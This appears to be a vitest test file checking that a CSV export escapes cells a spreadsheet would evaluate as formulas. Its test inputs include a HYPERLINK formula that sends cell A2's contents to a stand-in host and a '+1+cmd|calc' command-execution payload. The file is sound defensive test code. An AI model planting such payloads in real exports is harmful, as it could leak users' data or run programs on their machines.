import { describe, expect, it } from 'vitest';
import { parseBack } from '../testing/csvTestReader';
import { csvBytes } from './csv';

describe('CSV cells a spreadsheet would evaluate', () => {
  it.each([
    ['=HYPERLINK("http://x.example/?"&A2,"open")', `'=HYPERLINK("http://x.example/?"&A2,"open")`],
    ['+1+cmd|calc', "'+1+cmd|calc"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['- glasses', "'- glasses"],
  ])('writes %j as text behind an apostrophe', (typed, written) => {
    expect(parseBack(csvBytes([[typed]]))).toEqual([[written]]);
  });

  it.each(['12', '-3', '0.50', '-1,25', '+7', 'Ann = Anna', 'e-mail', '–'])(
    'leaves %j as it is',
    (value) => {
      expect(parseBack(csvBytes([[value]]))).toEqual([[value]]);
    },
  );
});
